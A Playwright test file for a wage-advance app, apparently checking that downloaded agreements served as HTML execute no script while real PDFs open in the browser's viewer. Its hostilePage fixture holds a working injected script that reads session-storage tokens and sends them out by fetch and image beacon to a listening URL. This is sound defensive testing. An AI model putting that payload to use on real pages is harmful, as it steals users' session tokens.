import assert from 'node:assert/strict';
import { describe, test } from 'node:test';

import type { Page } from 'playwright-core';

import { DEMO_USER, type ScenarioName } from '../sandbox/scenarios';
import { byTestId, snap } from './support/browser';
import { withApp } from './support/harness';
import { markDemoEmployeeWelcomed } from './support/session';
import { signInWithPhone } from './support/signIn';

const { app, newPhonePage } = withApp();

const USER = `/api/v2/user/${DEMO_USER.id}`;
const ADVANCE_AGREEMENT_PATH = `${USER}/business/55/wage-advance/agreement`;
const REPAYMENT_AGREEMENT_PATH = `${USER}/business/55/spending-account-repayment/agreement`;
/** Chromium's PDF viewer. */
const PDF_VIEWER = /^chrome-extension:\/\/mhjfbmdgcfjbbpaeojofohoefgiehjai\//;

/**
 * A hostile "agreement": its script reads the tab's session storage (where the browser build keeps
 * the tokens), renames its own page and the app's, leaves a global on the app's window, and sends
 * what it read to an address the test listens on.
 */
const hostilePage = (leakUrl: string) => `<!doctype html><html><head><title>Agreement</title></head><body>
<p>Earned Wage Advance Agreement</p>
<script>
  var stolen = '';
  try { stolen = Object.keys(sessionStorage).map(function (k) { return k + '=' + sessionStorage.getItem(k); }).join('&'); } catch (e) {}
  document.title = 'owned';
  try { top.document.title = 'owned'; top.__agreementScript = stolen || 'ran'; } catch (e) {}
  try { fetch(${JSON.stringify(leakUrl)} + '?' + encodeURIComponent(stolen)); } catch (e) {}
  new Image().src = ${JSON.stringify(leakUrl)} + '?img=' + encodeURIComponent(stolen);
</script></body></html>`;

/** A fresh sandbox in the scenario, the demo employee signed in, the On-Demand Pay tab open. */
async function openODPTab(scenario: ScenarioName, available: string | null = '$200.00'): Promise<Page> {
  await app.reset(scenario);
  const { page } = await newPhonePage();
  await markDemoEmployeeWelcomed(app.url);
  await signInWithPhone(page, app.url, { phone: DEMO_USER.phoneNumber });
  await byTestId(page, 'tab-ODP').click();
  await byTestId(page, 'ODPHome').waitFor();
  if (available === null) return page;
  await page.waitForFunction(
    (amount) => document.querySelector('[data-testid="odpDollarInput-helper"]')?.textContent?.includes(amount) ?? false,
    available,
  );
  return page;
}

/** The advance's confirmation sheet for $25.00, from which the agreements open. */
async function openAdvanceSheet(page: Page) {
  await byTestId(page, 'odpDollarInput').click();
  await page.keyboard.type('2500');
  await byTestId(page, 'odpConfirmButton').click();
  await byTestId(page, 'odpConfirmAccept').waitFor();
}

/** From the On-Demand Pay home through the past advances and their banner to the repayment. */
async function openRepayment(page: Page) {
  await byTestId(page, 'odpHomePastAdvances').click();
  await byTestId(page, 'balanceBanner').click();
  await byTestId(page, 'oneTimeRepayment').waitFor();
  await page.waitForFunction(
    () => (document.querySelector<HTMLInputElement>('[data-testid="repaymentAmountInput"]')?.value ?? '') === '$120.50',
  );
}

/** Answers the agreement download with `body` instead of the sandbox's PDF; gives the requests the page's script made. */
async function answerAgreementWith(page: Page, path: string, contentType: string, body: string) {
  const leaked: string[] = [];
  await page.route(
    (url) => url.pathname === '/__leak',
    (route) => {
      leaked.push(route.request().url());
      return route.fulfill({ status: 204 });
    },
  );
  await page.route(
    (url) => url.pathname === path,
    (route) => route.fulfill({ status: 200, contentType, body }),
  );
  return leaked;
}

/** Waits until the download has settled: the document shown, or its failure (a text or a test id). */
async function settled(page: Page, failure: { text: string } | { testId: string }) {
  const failed =
    'text' in failure ? page.getByText(failure.text, { exact: true }).first() : byTestId(page, failure.testId);
  await failed.or(byTestId(page, 'documentView')).first().waitFor();
  // Time for a script that would run to do its work.
  await new Promise((resolve) => setTimeout(resolve, 700));
  return failed;
}

/** What a script in a downloaded document would have changed. */
async function traces(page: Page) {
  const titles = await Promise.all(page.frames().map((frame) => frame.evaluate(() => document.title).catch(() => '')));
  return {
    title: (await page.title()) === 'owned' ? 'owned' : 'the app’s own',
    global: await page.evaluate(() => (window as unknown as { __agreementScript?: unknown }).__agreementScript ?? null),
    frameTitles: titles.filter((title) => title === 'owned'),
  };
}

const hostile = [
  ['an HTML page', 'text/html; charset=utf-8'],
  ['an HTML page labelled as a PDF', 'application/pdf'],
] as const;

describe('a downloaded agreement that is not a PDF', () => {
  for (const [name, contentType] of hostile) {
    test(`advance agreement answered with ${name}: no script runs, the failure message shows`, async () => {
      const page = await openODPTab('odp-eligible');
      const leaked = await answerAgreementWith(
        page,
        ADVANCE_AGREEMENT_PATH,
        contentType,
        hostilePage(`${app.url}/__leak`),
      );
      await openAdvanceSheet(page);
      await byTestId(page, 'EWAAgreement-link').click();

      const failure = await settled(page, { text: 'Earned Wage Agreement failed to load. Please try again.' });
      await snap(page, `documents-hostile-advance-${contentType.split(';')[0].replace('/', '-')}`);
      assert.deepEqual(await traces(page), { title: 'the app’s own', global: null, frameTitles: [] });
      assert.deepEqual(leaked, []);
      assert.equal(await byTestId(page, 'documentView').count(), 0);
      assert.ok(await failure.isVisible(), 'the failure message shows');
    });
  }

  test('repayment agreement answered with an HTML page: no script runs, the failure page shows', async () => {
    const page = await openODPTab('odp-overdue', null);
    const leaked = await answerAgreementWith(
      page,
      REPAYMENT_AGREEMENT_PATH,
      'text/html',
      hostilePage(`${app.url}/__leak`),
    );
    await openRepayment(page);
    await byTestId(page, 'paymentAuthorizationLink').click();

    await settled(page, { testId: 'alertScreenBody' });
    assert.deepEqual(await traces(page), { title: 'the app’s own', global: null, frameTitles: [] });
    assert.deepEqual(leaked, []);
    assert.equal(await byTestId(page, 'documentView').count(), 0);
    assert.equal(
      await byTestId(page, 'alertScreenBody').innerText(),
      'The Payment Authorization document failed to load, please try again. If the problem persists, please contact Norvo Care.',
    );
  });
});

describe('a downloaded agreement that is a PDF', () => {
  test('opens in the browser’s PDF viewer inside the app', async () => {
    const page = await openODPTab('odp-eligible');
    await openAdvanceSheet(page);
    await byTestId(page, 'EWAAgreement-link').click();

    await byTestId(page, 'documentView').waitFor();
    const frame = page.locator('[data-testid="documentView"] iframe');
    assert.match((await frame.getAttribute('src')) ?? '', /^blob:/);
    for (let i = 0; i < 50 && !page.frames().some((f) => PDF_VIEWER.test(f.url())); i += 1) {
      await new Promise((resolve) => setTimeout(resolve, 100));
    }
    assert.ok(
      page.frames().some((f) => PDF_VIEWER.test(f.url())),
      `the PDF viewer opened (frames: ${page.frames().map((f) => f.url().slice(0, 40))})`,
    );
    // The viewer draws the page a moment later; the picture is for people to look at.
    await new Promise((resolve) => setTimeout(resolve, 1500));
    await snap(page, 'documents-pdf-agreement');
  });
});
